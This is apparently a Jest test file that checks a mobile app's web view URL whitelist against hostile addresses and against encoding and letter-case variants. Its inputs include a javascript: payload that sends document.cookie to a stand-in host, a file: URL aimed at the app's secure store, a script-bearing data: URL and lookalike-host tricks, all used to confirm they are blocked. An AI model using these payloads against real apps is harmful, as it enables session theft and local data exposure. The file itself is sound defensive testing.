import easJson from '../../eas.json';
import { changeUri, createStore, selectSubscription } from '../store';
import { createWebviewUrlRule, isLoginUrl, isWebviewUrl } from '../addresses';

// The classes of addresses that must never load inside the web view; the address rule's own tests
// go through each form in detail.
describe('hostile addresses stay out of the web view', () => {
  it.each([
    ['a lookalike host', 'http://localhost:8080.evil.example/mijn'],
    ['dots taken for any character', 'http://localhostx8080/mijn'],
    ['a longer path that begins like an entry', 'http://localhost:8080/mijnx/facturen'],
    ['the entry host behind a user part', 'http://localhost:8080@evil.example/mijn'],
    ['a user part before the entry host', 'http://evil.example@localhost:8080/mijn'],
    ['javascript:', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
    ['intent:', 'intent://localhost:8080/mijn#Intent;scheme=http;package=evil.example;end'],
    ['file:', 'file:///data/user/0/nl.veltra.mijnveltra/shared_prefs/SecureStore.xml'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
  ])('%s: %s', (_class, url) => {
    expect(isWebviewUrl(url)).toBe(false);
  });

  it.each(['http://localhost:8080/mijn/facturen', 'HTTP://LOCALHOST:8080/mijn'])(
    'while the self-care site itself loads, letter case of scheme and host ignored: %s',
    (url) => {
      expect(isWebviewUrl(url)).toBe(true);
    },
  );

  describe('with the production list', () => {
    const isProductionWebviewUrl = createWebviewUrlRule(
      easJson.build.production.env.EXPO_PUBLIC_WEBVIEW_WHITELIST,
      true,
    );

    it.each([
      ['plain http', 'http://mijn.veltra.nl/', false],
      ['a lookalike host', 'https://mijn.veltra.nl.evil.example/', false],
      ['dots taken for any character', 'https://mijnxveltraxnl/', false],
      ['the entry host behind a user part', 'https://mijn.veltra.nl@evil.example/', false],
      ['the self-care site', 'https://mijn.veltra.nl/facturen', true],
      ['the public site in capitals', 'HTTPS://WWW.VELTRA.NL/', true],
    ])('%s: %s loads inside: %s', (_class, url, inside) => {
      expect(isProductionWebviewUrl(url)).toBe(inside);
    });
  });
});

// The server decodes escapes of unreserved characters and tells paths apart by letter case: each
// rule reads an address as the server will serve it.
describe('addresses read as the server reads them', () => {
  const B = 'http://localhost:8080/mijn';

  /** The address the store gives the web view for this page, with S1 chosen. */
  function storedAddress(url: string): string | null {
    const store = createStore();
    store.dispatch(selectSubscription('S1'));
    store.dispatch(changeUri(url));
    return store.getState().webview.uri;
  }

  it.each([
    // address, loads inside, is the login page (logs the app out), gets the subscription
    [`${B}/login`, true, true, true],
    [`${B}/%6cogin`, true, true, true],
    [`${B}/%6C%6F%67%69%6E#account-aanmaken`, true, true, true],
    [`${B}/x/%2e%2e/login`, false, false, false],
    [`${B}/LOGIN`, true, false, true],
    ['http://localhost:8080/MIJN/', false, false, false],
    ['http://localhost:8080/Mijn/login', false, false, false],
    ['http://localhost:8080/%6Dijn/facturen', true, false, true],
    [`${B}%2Flogin`, false, false, false],
    [`https://www.example.org/?next=${B}/facturen`, false, false, false],
    [`http://localhost:8080/veltra/?next=${B}/`, true, false, false],
  ])('%s: inside %p, login page %p, subscription added %p', (url, inside, login, withSid) => {
    expect(isWebviewUrl(url)).toBe(inside);
    expect(isLoginUrl(url)).toBe(login);
    expect(storedAddress(url)).toBe(withSid ? `${url}?sid=S1` : url);
  });
});
